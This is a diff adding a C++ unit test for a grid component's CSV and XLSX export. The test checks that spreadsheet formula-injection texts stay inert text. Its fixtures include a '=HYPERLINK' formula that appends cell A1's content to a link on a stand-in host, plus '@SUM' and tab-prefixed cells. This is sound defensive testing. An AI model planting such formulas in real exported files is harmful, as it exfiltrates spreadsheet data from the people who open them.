@@ -7,6 +7,7 @@
 #include "grid/export/XlsxExport.h"
 
 #include <QJsonArray>
+#include <QJsonDocument>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -132,6 +133,62 @@ TEST_F(GridExportTest, XlsxReadBackByAnIndependentReader)
         if (row.toInt() > 4)
             bordered << row;
     EXPECT_EQ(bordered, QVariantList({7, 9, 10}));
+}
+
+// Texts a spreadsheet program would take for a formula (a shipper named "=HYPERLINK(...)") stay
+// texts in both formats; the numbers of a number column, negative ones included, stay numbers.
+TEST(GridExportFormulaTest, FormulaLikeTextsStayTextsAndNumbersStayNumbers)
+{
+    GuiApplication();
+    const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?q=\"&A1,\"点我\")");
+    const QStringList rows[] = {
+        {QStringLiteral("托运人"), QStringLiteral("备注"), QStringLiteral("运费")},
+        {link, QStringLiteral("+86 138"), QStringLiteral("-12.5")},
+        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("-连字号"), QStringLiteral("12")},
+        {QStringLiteral("\t制表"), QStringLiteral("\r回车"), QStringLiteral("0")},
+        {QStringLiteral("华联 =1+1"), QStringLiteral("a-b"), QStringLiteral("-0.5")},
+        {QStringLiteral("-12.5"), QString(), QStringLiteral("1")},
+    };
+    GridModel grid;
+    grid.SetFixedCols(0);
+    grid.SetFixedRows(1);
+    grid.SetCols(3);
+    grid.SetRows(6);
+    for (int row = 0; row < 6; ++row)
+        for (int col = 0; col < 3; ++col)
+            grid.SetTextMatrix(row, col, rows[row][col]);
+    const GridExportSheet sheet(grid);
+    ASSERT_EQ(sheet.KindOf(2), GridExportSheet::ColumnKind::Number);
+
+    const QByteArray csv = "\xEF\xBB\xBF"
+                           "托运人,备注,运费\n"
+                           "\"'=HYPERLINK(\"\"http://x.example/?q=\"\"&A1,\"\"点我\"\")\",'+86 138,-12.5\n"
+                           "'@SUM(A1:A9),'-连字号,12\n"
+                           "'\t制表,\"'\r回车\",0\n"
+                           "华联 =1+1,a-b,-0.5\n"
+                           "'-12.5,,1\n";
+    EXPECT_EQ(CsvExport::Text(sheet).toStdString(), csv.toStdString());
+
+    QTemporaryDir dir;
+    const QString file = dir.filePath(QStringLiteral("formulas.xlsx"));
+    QString error;
+    ASSERT_TRUE(XlsxExport::Write(sheet, ExportHeading{QStringLiteral("应收款清单"), QString(), {}}, file, &error)) << error.toStdString();
+    const QJsonObject book = XlsxDump(file);
+    ASSERT_FALSE(book.contains(QStringLiteral("error"))) << book.value(QStringLiteral("error")).toString().toStdString();
+    // Title, subtitle and header rows, then the body rows: each filled cell as [type, value].
+    const QJsonArray sheetRows = book.value(QStringLiteral("rows")).toArray();
+    ASSERT_EQ(sheetRows.size(), 3 + 5);
+    for (int row = 1; row < 6; ++row) {
+        for (int col = 0; col < 3; ++col) {
+            const QString text = rows[row][col];
+            if (text.isEmpty())
+                continue;
+            const QJsonArray cell = sheetRows.at(2 + row).toArray().at(col).toArray();
+            const QJsonArray expected = col == 2 ? QJsonArray{QStringLiteral("n"), text.toDouble()} : QJsonArray{QStringLiteral("s"), text};
+            EXPECT_EQ(QJsonArray({cell.at(0), cell.at(1)}), expected)
+                << "row " << row << " col " << col << ": " << QJsonDocument(cell).toJson(QJsonDocument::Compact).toStdString();
+        }
+    }
 }
 
 // A column of no type is a number or date column only when every filled body cell is one.
